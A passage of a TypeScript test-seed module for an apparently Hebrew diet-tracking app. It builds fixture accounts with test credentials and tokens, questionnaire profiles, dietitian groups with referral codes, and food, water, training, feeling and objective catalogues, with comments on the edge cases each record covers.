// The seed: Hebrew data around "today" (taken from the clock when the seed is built).
import { clock } from '../src/framework/clock';
import { addDays, formatYmd } from '../src/utils/numbers_dates';
import { nowStamp } from './frame';
import { seedContent } from './seed_content';
import {
  STATE_VERSION,
  seedHash,
  type CategoryRec,
  type EntryItemRec,
  type EntryRec,
  type GroupRec,
  type ItemRec,
  type Kind,
  type ProfileRec,
  type State,
  type UserRec,
  type WeighingRec,
} from './store';

/**
 * Day offsets count from the clock's current day: ymd(0) is today, ymd(-1) yesterday, ymd(1)
 * tomorrow. The clock is read on each call, so the seed follows a clock that was set to another
 * day.
 */
const ymd = (offset: number) => formatYmd(addDays(clock.now(), offset));

/** The seeded accounts with their fixed bearer tokens, and ids the tests need. */
export const SEED = {
  user: { id: 101, email: 'dana@velnora.test', password: 'dana1234', token: 'seed-user-dana-7f3c91a2e5b84d06' },
  newUser: { id: 102, email: 'noa@velnora.test', password: 'noa12345', token: 'seed-user-noa-2b8e4f61c9a07d35' },
  /** A second user without a profile (two sign-ups in one browser). */
  secondNewUser: { id: 131, email: 'yarden@velnora.test', password: 'yarden123', token: 'seed-user-yarden-8d2f6a04c1e9b375' },
  /** Users whose subscription ends today, ended yesterday, and one who cancelled it. */
  endsTodayUser: { id: 132, email: 'hila@velnora.test', password: 'hila1234', token: 'seed-user-hila-3c7e1b95f0a2d468' },
  endedUser: { id: 133, email: 'eyal@velnora.test', password: 'eyal1234', token: 'seed-user-eyal-6f1a8d37c2b4e905' },
  cancelledUser: { id: 134, email: 'noga@velnora.test', password: 'noga1234', token: 'seed-user-noga-9b4c2e71d8f3a056' },
  /** A user whose card has a payment problem. */
  problemUser: { id: 104, email: 'ronit@velnora.test', password: 'ronit1234', token: 'seed-user-ronit-1e5d9c3a7b2f4086' },
  /** A user whose weighings are in pounds. */
  poundUser: { id: 103, email: 'avi@velnora.test', password: 'avi12345', token: 'seed-user-avi-5e0a7c2d91b3f846' },
  /** A user in pounds whose weighings are over 300 lb (in no group). */
  heavyPoundUser: { id: 135, email: 'ben@velnora.test', password: 'ben12345', token: 'seed-user-ben-4d8a1f63c0e7b529' },
  dietitian: { id: 11, email: 'michal@velnora.test', password: 'michal1234', token: 'seed-diet-michal-c41d8e27b6f9a053' },
  /** Another dietitian, whose clients the first one may not reach. */
  otherDietitian: { id: 12, email: 'yossi@velnora.test', password: 'yossi1234', token: 'seed-diet-yossi-9a6b3c18d7e2f450' },
  /** A valid referral code (the morning group). */
  referralCode: '12345',
  /** The code of the open group that the app's "skip" hands to sign-up. */
  defaultReferralCode: '11111',
  groupId: 21,
  archivedGroupId: 23,
  /** A client of the dietitian (in group 21). */
  clientId: 101,
  /** A second client of the dietitian (group 21), with own items (feelings and objectives too) and favourites of their own. */
  secondClientId: 103,
  /** A client of the other dietitian. */
  otherClientId: 121,
  menuId: 302,
  menuMessageId: 401,
  recipeId: 601,
  foodItemId: 1001,
  foodCategoryId: 901,
  weighingId: 7001,
  /** Clients of the dietitian: one without a height, one with a weighing whose weight does not read. */
  noHeightClientId: 110,
  /** A client of the dietitian (in group 21) whose water and training targets were never set. */
  noTargetsClientId: 112,
  unreadableWeightClientId: 111,
  /** A day with entries of every kind for the user. */
  get diaryDate(): string {
    // A getter, so the date is worked out on each read. A plain property would be fixed when the
    // module loads and could differ from the day the state was built for.
    return ymd(0);
  },
};

// Pictures -------------------------------------------------------------------
const avatar = (name: string) => `uploads/users/${name}.svg`;

// Users ----------------------------------------------------------------------

function emptyProfile(id: number): ProfileRec {
  // Lists each profile field as null, so a profile built from a partial one still has all its
  // keys. `person` spreads the given values over this.
  return {
    id,
    gender: null,
    city: null,
    city_id: null,
    birth_date: null,
    have_children: null,
    current_height: null,
    current_height_unit: null,
    current_weight: null,
    current_weight_unit: null,
    target_weight: null,
    target_weight_unit: null,
    diet: null,
    is_food_allergy: null,
    allergy_detail: null,
    is_food_avoid: null,
    avoided_foods: null,
    difficult_eating_hours: null,
    frequency_of_exercise: null,
    are_you_pregnant: null,
    are_you_breastfeeding: null,
    breast_feeding_type: null,
    is_illness: null,
    illness_detail: null,
    is_take_meds: null,
    meds_detail: null,
    other_important_info: null,
    hear_from_where: null,
  };
}

/**
 * The short form in which `people` describes an account. What is left out here is filled in by
 * `person`, partly from the id.
 */
interface PersonSpec {
  id: number;
  role: 'user' | 'dietitian';
  first: string;
  last: string;
  email: string;
  password: string;
  gender: string;
  phone: string;
  /**
   * Null puts the person in no group. A number must be the id of a group made in `groups`.
   */
  group: number | null;
  image: string | null;
  /**
   * Leaving it out makes an account whose questionnaire is not filled in: the profile is null and
   * no pages count as done.
   */
  profile?: Partial<ProfileRec>;
  /** Total, yellow, red, water, training (null: never set), weighing day. */
  targets?: [number, number, number, number | null, number | null, string];
  /**
   * Left out, the status is 'Active'. The payment problem status also switches the subscription
   * off in `person`.
   */
  status?: string;
  online?: boolean;
}

/**
 * Expands a spec into a full user record. Several fields vary with the id, so the accounts differ
 * from each other but come out the same on each build; changing an id therefore changes more than
 * the id.
 */
function person(p: PersonSpec, now: Date): UserRec {
  // Spreads the sign-up days over 30 to 69 days back. For id 101, 707 % 40 is 27, so the account
  // was made 57 days ago.
  const stamp = nowStamp(addDays(now, -((p.id * 7) % 40) - 30));
  // Tests for the presence of a profile, not for its content. A user with a profile whose height
  // is null still has all pages done.
  const done = p.role === 'user' && p.profile !== undefined;
  // Examples of what the id decides: 102 divides by 3 and gets the 'Category' diary, 101 gets
  // 'Timeline'. The subscription ends 14 to 18 days ahead, 17 for id 101, since 18 - 101 % 5 is
  // 17. Profile and settings ids are the user's id plus 5000 and 6000, which keeps the two series
  // apart.
  const u: UserRec = {
    id: p.id,
    role: p.role,
    first_name: p.first,
    last_name: p.last,
    gender: p.gender,
    email: p.email,
    passwordHash: seedHash(p.password),
    status: p.status ?? 'Active',
    phone: p.phone,
    is_online: p.online ?? false,
    is_verified: 1,
    one_signal_id: p.role === 'user' ? `player-${p.id}-6c1d` : null,
    referred_code: p.role === 'user' ? '12345' : null,
    dietician_id: null,
    group_id: p.group,
    group_diary_log: p.id % 3 === 0 ? 'Category' : 'Timeline',
    is_subscribed: p.role === 'user' && p.status !== 'Subscription Payment Problem' ? 1 : 0,
    subscription_end_date: p.role === 'user' ? ymd(18 - (p.id % 5)) : null,
    subscription_cancellation_date: null,
    image: p.image,
    time_zone: 'IDT',
    app_version: '1.0.0',
    device_type: p.id % 2 ? 'Android' : 'iOS',
    payment_program: p.role === 'user' ? 'monthly' : null,
    last_use: nowStamp(addDays(now, -(p.id % 4))),
    created_at: stamp,
    pagesDone: done ? ['general', 'measurement', 'lifestyle', 'nutrition', 'more_info'] : [],
    profile: p.profile ? { ...emptyProfile(p.id + 5000), ...p.profile } : null,
    settings: p.targets
      ? {
          id: p.id + 6000,
          total_stars: p.targets[0],
          yellow_stars: p.targets[1],
          red_stars: p.targets[2],
          water_cups: p.targets[3],
          training_points: p.targets[4],
          weighting_day: p.targets[5],
          is_stars_updated: p.id % 2,
          is_weighting_day_updated: 0,
        }
      : null,
    card: null,
  };
  // The card is null for everyone at this point. `people` changes single accounts afterwards.
  return u;
}

/**
 * Fills the whole questionnaire from the few values that differ between people; the other answers
 * are the same for all. One `unit` serves both the current and the target weight, so a profile
 * made here does not mix kg and lb.
 */
function fullProfile(
  gender: string,
  city: [number, string],
  birth: string,
  height: string,
  weight: string,
  target: string,
  unit: 'kg' | 'lb',
): Partial<ProfileRec> {
  // Numbers and yes/no answers are kept as text ('1', '0', '165'), also the city id. Code that
  // reads them has to convert: the BMI calculation, for one, calls Number() on the height.
  return {
    gender,
    city: city[1],
    city_id: String(city[0]),
    birth_date: birth,
    have_children: gender === 'female' ? '1' : '0',
    current_height: height,
    current_height_unit: 'cm',
    current_weight: weight,
    current_weight_unit: unit,
    target_weight: target,
    target_weight_unit: unit,
    diet: 'eats all',
    is_food_allergy: '0',
    allergy_detail: '',
    is_food_avoid: '1',
    avoided_foods: 'חצילים',
    difficult_eating_hours: '[evening, night]',
    frequency_of_exercise: 'few times a week',
    are_you_pregnant: '0',
    are_you_breastfeeding: '0',
    breast_feeding_type: '',
    is_illness: '0',
    illness_detail: '',
    is_take_meds: '0',
    meds_detail: '',
    other_important_info: '',
    hear_from_where: 'חברה המליצה',
  };
}

/**
 * Each pair is id and name. Profiles pick a city by position, which starts at 0 while the ids
 * start at 1: CITIES[1] has id 2. Inserting or reordering rows therefore moves seeded people to
 * other cities. The same table fills `cities` in the state.
 */
const CITIES: Array<[number, string]> = [
  [1, 'ירושלים'], [2, 'תל אביב-יפו'], [3, 'חיפה'], [4, 'ראשון לציון'], [5, 'פתח תקווה'], [6, 'אשדוד'],
  [7, 'נתניה'], [8, 'באר שבע'], [9, 'חולון'], [10, 'בני ברק'], [11, 'רמת גן'], [12, 'רחובות'],
  [13, 'אשקלון'], [14, 'בת ים'], [15, 'הרצליה'], [16, 'כפר סבא'], [17, 'מודיעין-מכבים-רעות'], [18, 'רעננה'],
  [19, 'חדרה'], [20, 'נצרת'], [21, 'אילת'], [22, 'טבריה'],
];

/**
 * Builds all accounts in two steps: the specs go through `person`, then single records are changed
 * where an account needs a state that a spec cannot express, such as a stored card or a given end
 * date.
 */
function people(now: Date): UserRec[] {
  // Emails and passwords of accounts listed in SEED are mostly taken from there, so tests sign in
  // with the same values. The ids are written out and must agree with SEED, because the tokens and
  // the lookups below go by id.
  const list: PersonSpec[] = [
    { id: 11, role: 'dietitian', first: 'מיכל', last: 'לוי', email: SEED.dietitian.email, password: SEED.dietitian.password, gender: 'female', phone: '0521234567', group: null, image: avatar('michal'), online: true },
    { id: 12, role: 'dietitian', first: 'יוסי', last: 'כהן', email: SEED.otherDietitian.email, password: SEED.otherDietitian.password, gender: 'male', phone: '0547654321', group: null, image: avatar('yossi') },
    {
      id: 101, role: 'user', first: 'דנה', last: 'אברהם', email: SEED.user.email, password: SEED.user.password, gender: 'female', phone: '0501112233', group: 21, image: avatar('dana'), online: true,
      profile: fullProfile('female', CITIES[1], '1988-04-12', '165', '72.4', '64', 'kg'),
      targets: [12, 8, 4, 8, 4, 'SUN'],
    },
    { id: 102, role: 'user', first: 'נועה', last: 'שלום', email: SEED.newUser.email, password: SEED.newUser.password, gender: 'female', phone: '0502223344', group: 21, image: null, targets: [12, 8, 4, 8, 4, 'SUN'] },
    {
      id: 103, role: 'user', first: 'אבי', last: 'מזרחי', email: SEED.poundUser.email, password: SEED.poundUser.password, gender: 'male', phone: '0523334455', group: 21, image: avatar('avi'),
      profile: fullProfile('male', CITIES[2], '1979-11-03', '178', '205.5', '180', 'lb'),
      targets: [15, 10, 5, 10, 6, 'SUN'],
    },
    {
      id: 104, role: 'user', first: 'רונית', last: 'פרץ', email: 'ronit@velnora.test', password: 'ronit1234', gender: 'female', phone: '0524445566', group: 21, image: null,
      profile: fullProfile('female', CITIES[6], '1992-02-20', '160', '81', '68', 'kg'),
      targets: [10, 7, 3, 8, 4, 'SUN'], status: 'Subscription Payment Problem',
    },
    {
      id: 105, role: 'user', first: 'עומר', last: 'ביטון', email: 'omer@velnora.test', password: 'omer1234', gender: 'male', phone: '0535556677', group: 22, image: avatar('omer'),
      profile: fullProfile('male', CITIES[0], '1985-07-30', '182', '96.2', '85', 'kg'),
      targets: [16, 11, 5, 10, 5, 'TUE'],
    },
    {
      id: 106, role: 'user', first: 'שירה', last: 'גבאי', email: 'shira@velnora.test', password: 'shira1234', gender: 'female', phone: '0536667788', group: 22, image: null,
      profile: fullProfile('female', CITIES[10], '1995-09-14', '168', '70', '62', 'kg'),
      targets: [11, 8, 3, 8, 4, 'TUE'],
    },
    {
      id: 107, role: 'user', first: 'משה', last: 'דהן', email: 'moshe@velnora.test', password: 'moshe1234', gender: 'male', phone: '0547778899', group: 23, image: null,
      profile: fullProfile('male', CITIES[7], '1970-01-05', '175', '88', '80', 'kg'),
      targets: [14, 10, 4, 9, 5, 'MON'],
    },
    {
      id: 108, role: 'user', first: 'ליאת', last: 'אוחיון', email: 'liat@velnora.test', password: 'liat1234', gender: 'female', phone: '0548889900', group: 23, image: avatar('liat'),
      profile: fullProfile('female', CITIES[14], '1990-12-24', '163', '66', '60', 'kg'),
      targets: [10, 7, 3, 8, 3, 'MON'],
    },
    {
      id: 109, role: 'user', first: 'יעל', last: 'חדד', email: 'yael@velnora.test', password: 'yael1234', gender: 'female', phone: '0549990011', group: 24, image: null,
      profile: fullProfile('female', CITIES[4], '1998-06-01', '158', '59', '55', 'kg'),
      targets: [10, 7, 3, 8, 4, 'FRI'],
    },
    // The group of edge cases: no targets at all, a target with a fraction, a water target of 0.
    { id: 113, role: 'user', first: 'תמר', last: 'כץ', email: 'tamar.katz@velnora.test', password: 'tamar1234', gender: 'female', phone: '0541112222', group: 25, image: 'https://images.velnora.test/avatars/tamar.jpg' },
    {
      id: 114, role: 'user', first: 'אורי', last: 'לנדאו', email: 'uri.landau@velnora.test', password: 'uri12345', gender: 'male', phone: '0541113333', group: 25, image: avatar('avi'),
      profile: fullProfile('male', CITIES[5], '1991-05-05', '176', '90', '80', 'kg'),
      targets: [12.5, 8, 4.5, 8, 4, 'THU'],
    },
    {
      id: 115, role: 'user', first: 'הדס', last: 'רוזן', email: 'hadas.rozen@velnora.test', password: 'hadas1234', gender: 'female', phone: '0541114444', group: 22, image: null,
      profile: fullProfile('female', CITIES[11], '1993-08-08', '166', '68', '61', 'kg'),
      targets: [10, 7, 3, 0, 0, 'TUE'],
    },
    {
      id: 110, role: 'user', first: 'תמר', last: 'ששון', email: 'tamar.sasson@velnora.test', password: 'tamar1234', gender: 'female', phone: '0541112299', group: 24, image: null,
      profile: { ...fullProfile('female', CITIES[11], '1993-08-08', '160', '74', '65', 'kg'), current_height: null },
      targets: [11, 8, 3, 8, 4, 'FRI'],
    },
    {
      id: 111, role: 'user', first: 'אורי', last: 'נחום', email: 'uri.nahum@velnora.test', password: 'uri12345', gender: 'male', phone: '0541113388', group: 24, image: null,
      profile: fullProfile('male', CITIES[12], '1986-05-19', '176', '90', '82', 'kg'),
      targets: [14, 10, 4, 9, 5, 'FRI'],
    },
    {
      id: 112, role: 'user', first: 'הילה', last: 'רוזן', email: 'hila.rozen@velnora.test', password: 'hila1234', gender: 'female', phone: '0541114477', group: 21, image: null,
      profile: fullProfile('female', CITIES[5], '1990-12-02', '163', '77', '66', 'kg'),
      targets: [12, 8, 4, null, null, 'SUN'],
    },
    {
      id: 121, role: 'user', first: 'גיל', last: 'אזולאי', email: 'gil@velnora.test', password: 'gil12345', gender: 'male', phone: '0501231234', group: 31, image: null,
      profile: fullProfile('male', CITIES[3], '1983-03-17', '180', '101', '88', 'kg'),
      targets: [16, 11, 5, 10, 6, 'WED'],
    },
    {
      id: 122, role: 'user', first: 'מורן', last: 'שושן', email: 'moran@velnora.test', password: 'moran1234', gender: 'female', phone: '0507897897', group: 31, image: null,
      profile: fullProfile('female', CITIES[8], '1987-10-10', '170', '77', '67', 'kg'),
      targets: [12, 8, 4, 8, 4, 'WED'],
    },
    { id: 131, role: 'user', first: 'ירדן', last: 'כץ', email: SEED.secondNewUser.email, password: SEED.secondNewUser.password, gender: 'female', phone: '0503334455', group: null, image: null, targets: [12, 8, 4, 8, 4, 'SUN'] },
    {
      id: 132, role: 'user', first: 'הילה', last: 'רוזן', email: SEED.endsTodayUser.email, password: SEED.endsTodayUser.password, gender: 'female', phone: '0504445566', group: null, image: null,
      profile: fullProfile('female', CITIES[5], '1991-03-03', '166', '70', '62', 'kg'),
      targets: [12, 8, 4, 8, 4, 'MON'],
    },
    {
      id: 133, role: 'user', first: 'אייל', last: 'גולן', email: SEED.endedUser.email, password: SEED.endedUser.password, gender: 'male', phone: '0505556677', group: null, image: null,
      profile: fullProfile('male', CITIES[6], '1984-08-21', '180', '92', '84', 'kg'),
      targets: [14, 10, 4, 9, 5, 'THU'],
    },
    {
      id: 134, role: 'user', first: 'נוגה', last: 'ברק', email: SEED.cancelledUser.email, password: SEED.cancelledUser.password, gender: 'female', phone: '0506667788', group: null, image: null,
      profile: fullProfile('female', CITIES[9], '1996-12-12', '162', '64', '58', 'kg'),
      targets: [10, 7, 3, 8, 4, 'SAT'],
    },
    {
      id: 135, role: 'user', first: 'בן', last: 'עמר', email: SEED.heavyPoundUser.email, password: SEED.heavyPoundUser.password, gender: 'male', phone: '0507778899', group: null, image: null,
      profile: fullProfile('male', CITIES[2], '1981-06-15', '185', '310', '250', 'lb'),
      targets: [16, 11, 5, 10, 6, 'SUN'],
    },
  ];
  // All records are made before any is changed. The changes below work on the same objects that
  // are returned.
  const users = list.map((p) => person(p, now));
  // The `!` holds as long as the id is in the list. If it were removed, the next assignment would
  // throw and no seed would be built.
  const dana = users.find((u) => u.id === 101)!;
  // The year as the app sends it: two digits.
  dana.card = { id: 8101, card_number: '4580123412344244', card_exp_month: '08', card_exp_year: '28', identification_number: '039876543' };
  dana.subscription_cancellation_date = null;
  const noa = users.find((u) => u.id === 102)!;
  // Gives the same code `person` already sets, but through SEED, so it follows if the referral
  // code there changes.
  noa.referred_code = SEED.referralCode;
  // `person` treats each user without a payment problem as subscribed. This account has no profile
  // yet and stands for someone who has not paid, so both the end date and the flag are reset.
  noa.subscription_end_date = null;
  noa.is_subscribed = 0;
  // The second account without a profile gets the same unpaid state. Unlike 102 it is in no group.
  const yarden = users.find((u) => u.id === SEED.secondNewUser.id)!;
  yarden.subscription_end_date = null;
  yarden.is_subscribed = 0;
  // The default date would be 16 days ahead for id 132; this puts it on the current day, the
  // border case for code that compares end dates. The flag stays 1.
  users.find((u) => u.id === SEED.endsTodayUser.id)!.subscription_end_date = ymd(0);
  const eyal = users.find((u) => u.id === SEED.endedUser.id)!;
  // One day past the border. The flag still says subscribed, so the date alone shows that the
  // period is over.
  eyal.subscription_end_date = ymd(-1);
  const noga = users.find((u) => u.id === SEED.cancelledUser.id)!;
  // Cancelled three days ago, while the end date from `person` is still 14 days ahead (18 - 134 %
  // 5). The account is thus cancelled with paid time left.
  noga.subscription_cancellation_date = ymd(-3);
  noga.is_subscribed = 0;
  return users;
}

/**
 * Makes the groups that people join through `group` in their spec. Each weighing day here agrees
 * with the weighing day in the targets of its members, where they have targets; keep the two in
 * step.
 */
function groups(now: Date): GroupRec[] {
  // `start` and `end` are day offsets from today. The one dietitian id fills the dietitian, the
  // manager and the creator, and the group counts as created three days before it starts: group 21
  // starts 42 days back and was created 45 days back.
  const g = (id: number, dietitian: number, status: 'Active' | 'Archive', name: string, level: string, start: number, end: number, day: string, code: string, count: number, image: string | null): GroupRec => ({
    id,
    status,
    dietician_id: dietitian,
    manager_id: dietitian,
    image,
    name,
    level,
    start_date: ymd(start),
    end_date: ymd(end),
    weighting_day: day,
    created_by: dietitian,
    referral_code: code,
    weighting_count: count,
    created_at: nowStamp(addDays(now, start - 3)),
  });
  // The cases differ on purpose of coverage: group 23 is archived and ended 60 days ago, group 24
  // carries the default code, group 25 has a level that is not a number, and images are a local
  // path, a full address or null. Group 31 belongs to the other dietitian. Referral codes must
  // stay distinct for a code to lead to one group.
  return [
    g(21, 11, 'Active', 'בוקר טוב - מתחילים', '1', -42, 42, 'SUN', SEED.referralCode, 6, 'uploads/groups/g21.svg'),
    g(22, 11, 'Active', 'ערב בריא', '2', -20, 64, 'TUE', '24680', 3, 'uploads/groups/g22.svg'),
    g(23, 11, 'Archive', 'קבוצת חורף', '3', -200, -60, 'MON', '13579', 20, null),
    g(24, 11, 'Active', 'הצטרפות כללית', '1', -90, 275, 'FRI', SEED.defaultReferralCode, 12, null),
    g(25, 11, 'Active', 'רצים בשישי', 'ADV', -14, 70, 'THU', '86420', 2, 'https://images.velnora.test/groups/g25.jpg'),
    g(31, 12, 'Active', 'קבוצת תל אביב', '2', -30, 54, 'WED', '97531', 4, 'uploads/groups/g31.svg'),
  ];
}

// Catalogues -----------------------------------------------------------------

const ICONS: Record<Kind, string> = {
  food: 'uploads/icons/food.svg',
  water: 'uploads/icons/water.svg',
  training: 'uploads/icons/training.svg',
  feeling: 'uploads/icons/feeling.svg',
  objective: 'uploads/icons/objective.svg',
};

/**
 * `text` holds the name of the measure and `unit` the number that goes with it, the reverse of
 * what the names suggest: for item 1001 they are the word for slices and '2'. The star amounts are
 * decimal text.
 */
type FoodRow = [id: number, name: string, text: string, unit: string, yellow: string, red: string];

/**
 * Each entry pairs a category with its rows; the rows do not repeat the category id, `catalogue`
 * adds it. The diary and the favourites refer to items by number, so removing a row also means
 * removing its uses there.
 */
const FOOD: Array<[CategoryRec, FoodRow[]]> = [
  [{ id: 901, kind: 'food', name: 'לחמים ודגנים', sort_order: 1 }, [
    [1001, 'לחם מלא', 'פרוסות', '2', '1', '0'],
    [1002, 'פיתה', 'יחידה', '1', '2', '0'],
    [1003, 'אורז מבושל', 'כוס', '0.5', '1.5', '0'],
    [1004, 'פסטה מבושלת', 'כוס', '1', '2', '0.5'],
    [1005, 'קורנפלקס', 'כוס', '1', '1.5', '0'],
    [1006, 'קרקר אורז', 'יחידות', '3', '0.5', '0'],
  ]],
  [{ id: 902, kind: 'food', name: 'חלבונים', sort_order: 2 }, [
    [1011, 'ביצה קשה', 'יחידה', '1', '1', '0'],
    [1012, 'חזה עוף', 'גרם', '150', '2', '0'],
    [1013, 'שניצל', 'יחידה', '1', '1', '1.5'],
    [1014, 'טונה במים', 'קופסה', '1', '1', '0'],
    [1015, 'קציצות בקר', 'יחידות', '2', '1', '1'],
  ]],
  [{ id: 903, kind: 'food', name: 'מוצרי חלב', sort_order: 3 }, [
    [1021, 'יוגורט 0%', 'גביע', '1', '1', '0'],
    [1022, 'גבינה לבנה 5%', 'כפות', '2', '0.5', '0'],
    [1023, 'גבינה צהובה 28%', 'פרוסות', '2', '0', '1.5'],
    [1024, 'חלב 1%', 'כוס', '1', '1', '0'],
  ]],
  [{ id: 904, kind: 'food', name: 'ירקות ופירות', sort_order: 4 }, [
    [1031, 'סלט ירקות', 'קערה', '1', '0', '0'],
    [1032, 'תפוח', 'יחידה', '1', '1', '0'],
    [1033, 'בננה', 'יחידה', '1', '1.5', '0'],
    [1034, 'ענבים', 'כוס', '1', '1', '0'],
    [1035, 'אבוקדו', 'חצי', '1', '0', '1'],
  ]],
  [{ id: 905, kind: 'food', name: 'מתוקים וחטיפים', sort_order: 5 }, [
    [1041, 'עוגת שוקולד', 'פרוסה', '1', '0', '2.5'],
    [1042, 'במבה', 'שקית קטנה', '1', '0', '2'],
    [1043, 'גלידה', 'כדור', '1', '0', '1.5'],
    [1044, 'שוקולד מריר', 'קוביות', '2', '0', '1'],
  ]],
];

/**
 * The last column is read by the table it stands in: cups for WATER, points for TRAINING. Null
 * means the item has no amount, which the diary totals count as 0.
 */
type PlainRow = [id: number, name: string, text: string, unit: string, amount: string | null];

/**
 * The cups are taken as written and not worked out from the measure. The amounts include a half
 * ('0.5'), a whole number written as '2.0' and a null for item 1113, so readers must parse the
 * text and cope with no value.
 */
const WATER: Array<[CategoryRec, PlainRow[]]> = [
  [{ id: 911, kind: 'water', name: 'מים ושתייה', sort_order: 1 }, [
    [1101, 'כוס מים', 'כוס', '1', '1'],
    [1102, 'בקבוק מים קטן', 'מ"ל', '500', '2'],
    [1103, 'בקבוק מים גדול', 'ליטר', '1.5', '6'],
    [1104, 'חצי כוס מים', 'כוס', '0.5', '0.5'],
    [1105, 'בקבוק מים בינוני', 'מ"ל', '750', '1.5'],
    [1106, 'שתי כוסות מים', 'כוסות', '2', '2.0'],
  ]],
  [{ id: 912, kind: 'water', name: 'משקאות חמים', sort_order: 2 }, [
    [1111, 'תה צמחים', 'כוס', '1', '1'],
    [1112, 'קפה שחור', 'כוס', '1', '0.5'],
    [1113, 'מרק צח', 'קערה', '1', null],
  ]],
];

/**
 * Points belong to one unit of the item, such as 30 minutes of item 1201 for 1 point. Item 1214
 * has no points at all.
 */
const TRAINING: Array<[CategoryRec, PlainRow[]]> = [
  [{ id: 921, kind: 'training', name: 'אירובי', sort_order: 1 }, [
    [1201, 'הליכה', 'דקות', '30', '1'],
    [1202, 'ריצה', 'דקות', '30', '2'],
    [1203, 'שחייה', 'דקות', '45', '2.5'],
    [1204, 'רכיבה על אופניים', 'דקות', '40', '2'],
  ]],
  [{ id: 922, kind: 'training', name: 'כוח וגמישות', sort_order: 2 }, [
    [1211, 'אימון כוח', 'דקות', '45', '2'],
    [1212, 'יוגה', 'דקות', '60', '1.5'],
    [1213, 'פילאטיס', 'דקות', '50', '1.5'],
    [1214, 'מתיחות בוקר', 'דקות', '10', null],
  ]],
];

/**
 * Feelings have just an id and a name. Their measures, stars, cups and points stay null through
 * the defaults in `item`.
 */
const FEELINGS: Array<[CategoryRec, Array<[number, string]>]> = [
  [{ id: 931, kind: 'feeling', name: 'תחושות טובות', sort_order: 1 }, [[1301, 'שמחה'], [1302, 'שובע'], [1303, 'גאווה'], [1304, 'מוטיבציה']]],
  [{ id: 932, kind: 'feeling', name: 'תחושות קשות', sort_order: 2 }, [[1311, 'עייפות'], [1312, 'רעב'], [1313, 'לחץ'], [1314, 'תסכול']]],
];

/**
 * Same row form as the feelings, with a single category.
 */
const OBJECTIVES: Array<[CategoryRec, Array<[number, string]>]> = [
  [{ id: 941, kind: 'objective', name: 'מטרות יומיות', sort_order: 1 }, [
    [1401, 'לשתות 8 כוסות מים'], [1402, 'ללכת 10,000 צעדים'], [1403, 'לא לאכול אחרי 20:00'], [1404, 'לאכול 5 מנות ירקות'], [1405, 'לישון 7 שעות'],
  ]],
];

/**
 * Makes a catalogue item with the amounts null and the owner 'admin'. `over` is spread last, so it
 * can replace any default, including `user_type` and `owner_id` for items that belong to a person.
 */
function item(kind: Kind, id: number, category: number | null, name: string, over: Partial<ItemRec> = {}): ItemRec {
  return {
    id,
    kind,
    category_id: category,
    name,
    text: null,
    text_unit: null,
    yellow_amount: null,
    red_amount: null,
    no_of_water_cups: null,
    training_points: null,
    icon: ICONS[kind],
    user_type: 'admin',
    owner_id: null,
    ...over,
  };
}

/**
 * Flattens the five tables into one list of categories and one of items, linked by `category_id`.
 * Items that belong to a person are added at the end without a category; their `owner_id` names a
 * user or the dietitian.
 */
function catalogue(): { categories: CategoryRec[]; items: ItemRec[] } {
  const categories: CategoryRec[] = [];
  const items: ItemRec[] = [];
  for (const [c, rows] of FOOD) {
    // The category record itself goes into the list, not a copy, so changing it in the state would
    // change the table too. The items are new objects on each call.
    categories.push(c);
    for (const [id, name, text, unit, yellow, red] of rows) {
      // Here the row's `unit` becomes `text_unit`, and the two star columns go in as yellow, then
      // red. Swapping them would still compile, as both are text.
      items.push(item('food', id, c.id, name, { text, text_unit: unit, yellow_amount: yellow, red_amount: red }));
    }
  }
  for (const [c, rows] of WATER) {
    categories.push(c);
    // The last column goes to `no_of_water_cups`; the star and point fields stay null, so a water
    // item adds nothing to those totals.
    for (const [id, name, text, unit, cups] of rows) items.push(item('water', id, c.id, name, { text, text_unit: unit, no_of_water_cups: cups }));
  }
  for (const [c, rows] of TRAINING) {
    categories.push(c);
    // Same as for water, but the last column goes to `training_points`.
    for (const [id, name, text, unit, points] of rows) items.push(item('training', id, c.id, name, { text, text_unit: unit, training_points: points }));
  }
  for (const [c, rows] of FEELINGS) {
    categories.push(c);
    // No overrides: a feeling has no amounts to carry.
    for (const [id, name] of rows) items.push(item('feeling', id, c.id, name));
  }
  for (const [c, rows] of OBJECTIVES) {
    categories.push(c);
    for (const [id, name] of rows) items.push(item('objective', id, c.id, name));
  }
  // Own items of the user and of the dietitian.
  items.push(
    item('food', 1051, null, 'קציצות של אמא', { text: 'יחידות', text_unit: '2', yellow_amount: '1', red_amount: '1.5', user_type: 'User', owner_id: 101 }),
    item('food', 1052, null, 'שייק פירות ביתי', { text: 'כוס', text_unit: '1', yellow_amount: '2', red_amount: '0', user_type: 'User', owner_id: 101 }),
    item('water', 1121, null, 'מים עם לימון', { text: 'כוס', text_unit: '1', no_of_water_cups: '1', user_type: 'User', owner_id: 101 }),
    item('training', 1221, null, 'זומבה', { text: 'דקות', text_unit: '45', training_points: '2.5', user_type: 'User', owner_id: 101 }),
    item('water', 1131, null, 'סודה עם נענע', { text: 'כוס', text_unit: '1', no_of_water_cups: '1.5', user_type: 'User', owner_id: 103 }),
    item('training', 1231, null, 'כדורגל שכונתי', { text: 'דקות', text_unit: '60', training_points: '3', user_type: 'User', owner_id: 103 }),
    item('feeling', 1321, null, 'רוגע', { user_type: 'User', owner_id: 101 }),
    item('objective', 1421, null, 'להכין ארוחות מראש', { user_type: 'User', owner_id: 101 }),
    item('feeling', 1322, null, 'ביטחון עצמי', { user_type: 'User', owner_id: 103 }),
    item('objective', 1422, null, 'לצאת לריצה בבוקר', { user_type: 'User', owner_id: 103 }),
    item('feeling', 1331, null, 'התקדמות יפה', { user_type: 'Revizora', owner_id: 11 }),
    item('objective', 1431, null, 'לשקול פעם בשבוע', { user_type: 'Revizora', owner_id: 11 }),
  );
  // The item list goes both into the state and to `diary`, so entries are built from the same
  // items that the app can list.
  return { categories, items };
}

/**
 * Ids of catalogue items from all five kinds. `buildSeedState` turns them into pairs for user 101.
 */
const FAVOURITES = [1001, 1011, 1021, 1031, 1101, 1103, 1201, 1212, 1301, 1304, 1401];
/** The second client's favourites: other items than the first client's. */
const SECOND_CLIENT_FAVOURITES = [1002, 1112, 1204, 1312, 1313, 1403];

// Diary ----------------------------------------------------------------------

interface SeedCtx {
  /**
   * Items by id, for the lookups in `addEntry`.
   */
  items: Map<number, ItemRec>;
  entries: EntryRec[];
  /**
   * Id of the next entry. `addEntry` and `recipeEntry` share this counter, so inserting a call in
   * the middle of `diary` shifts the ids of all later entries.
   */
  nextEntry: number;
  /**
   * Id of the next line. It runs on across entries and does not restart for each one.
   */
  nextLine: number;
  now: Date;
}

/**
